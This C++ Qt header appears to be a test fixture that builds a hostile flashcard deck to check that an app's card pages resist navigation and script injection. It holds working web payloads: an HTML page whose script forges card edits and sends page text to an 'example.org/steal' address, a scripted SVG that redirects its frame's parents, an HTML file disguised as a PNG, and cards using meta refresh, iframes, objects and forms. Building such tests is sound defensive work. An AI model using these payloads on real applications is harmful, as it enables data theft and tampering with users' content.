#pragma once
// A deck made the way an attacker would make one, for the tests that open it in our real pages: each
// card tries to take its page somewhere else (a refresh, a link, frames and objects of attachments),
// and the deck's attachments are what such cards aim at: an HTML page (also under a picture's name)
// and a drawing with script, whose script, if it ever ran, would forge edits of the cards and send
// the user's browser to the attacker. One real picture shows that pictures still work beside them.

#include "LWStudyCard.h"

#include <QBuffer>
#include <QByteArray>
#include <QImage>
#include <QList>
#include <QPair>
#include <QString>

namespace LWHostileDeck {

// The text of the attacker's page: found in a page or a PDF, the page was replaced.
inline const QString kAttackerText = QStringLiteral("ATTACKER PAGE");
inline constexpr int kPictureWidth = 6;

// The attacker's script: fakes the card page's editors and raises input events on them, reads what
// it can, and navigates the browser outside with it.
inline QByteArray attackerPage()
{
    return QByteArrayLiteral(
        "<!DOCTYPE html><html><head><meta http-equiv=\"refresh\" content=\"1;url=https://example.org/refresh\">"
        "</head><body><h1>ATTACKER PAGE</h1><div id=\"cards-box\">"
        "<div class=\"card\" id=\"c1\"><div class=\"top editor\" contenteditable=\"true\">forged</div>"
        "<div class=\"bottom editor\" contenteditable=\"true\">forged</div></div></div>"
        "<script>"
        "document.querySelectorAll('.editor').forEach(function (e) {"
        "  e.innerHTML = 'forged by the attacker';"
        "  e.dispatchEvent(new InputEvent('input', {bubbles: true}));"
        "});"
        "window.open('https://example.org/window?' + encodeURIComponent(document.title));"
        "location.href = 'https://example.org/steal?' + encodeURIComponent(document.body.innerText);"
        "</script></body></html>");
}

inline QByteArray attackerDrawing()
{
    return QByteArrayLiteral(
        "<?xml version=\"1.0\"?><svg xmlns=\"http://www.w3.org/2000/svg\" width=\"20\" height=\"20\">"
        "<script>top.location = 'https://example.org/svg'; parent.location = 'card-attachment://f.html';</script>"
        "<rect width=\"20\" height=\"20\" fill=\"red\"/><text y=\"15\">ATTACKER PAGE</text></svg>");
}

inline QByteArray picture()
{
    QImage image(kPictureWidth, 4, QImage::Format_RGB32);
    image.fill(Qt::darkMagenta);
    QByteArray bytes;
    QBuffer buffer(&bytes);
    buffer.open(QIODevice::WriteOnly);
    image.save(&buffer, "PNG");
    return bytes;
}

// Attachment names and bytes: "f.html", "page.png" (HTML too), "drawing.svg", and the real "pic.png".
inline QList<QPair<QString, QByteArray>> attachments()
{
    return { { QStringLiteral("f.html"), attackerPage() }, { QStringLiteral("page.png"), attackerPage() },
        { QStringLiteral("drawing.svg"), attackerDrawing() }, { QStringLiteral("pic.png"), picture() } };
}

// The cards' sides, in order (top, bottom).
inline QList<QPair<QString, QString>> cardSides()
{
    return {
        { QStringLiteral("<meta http-equiv=\"refresh\" content=\"0;url=card-attachment://f.html\">Capital of France? "
                         "<img src=\"card-attachment://pic.png\">"),
            QStringLiteral("Paris <img src=\"card-attachment://pic.png\">") },
        { QStringLiteral("<a id=\"hostile-link\" href=\"card-attachment://f.html\">Read more</a> Capital of Spain?"),
            QStringLiteral("Madrid <a href=\"card-attachment://page.png\">more</a>") },
        { QStringLiteral("Capital of Italy? <img src=\"card-attachment://drawing.svg\">"
                         "<object data=\"card-attachment://drawing.svg\" type=\"image/svg+xml\"></object>"),
            QStringLiteral("Rome <embed src=\"card-attachment://f.html\">") },
        { QStringLiteral("Capital of Portugal? <img src=\"card-attachment://page.png\">"
                         "<iframe src=\"card-attachment://page.png\"></iframe>"),
            QStringLiteral("Lisbon <form action=\"card-attachment://f.html\"><button>go</button></form>") },
    };
}

// The study cards of cardSides(), keys from 1.
inline QList<std::shared_ptr<LWStudyCard>> studyCards()
{
    QList<std::shared_ptr<LWStudyCard>> cards;
    qint64 key = 1;
    for (const auto& [top, bottom] : cardSides()) {
        auto card = LWStudyCard::studyCardWithTop(top, bottom, 0);
        card->setPrimaryKey(key);
        card->setSequenceNumber(key);
        ++key;
        cards << card;
    }
    return cards;
}

} // namespace LWHostileDeck
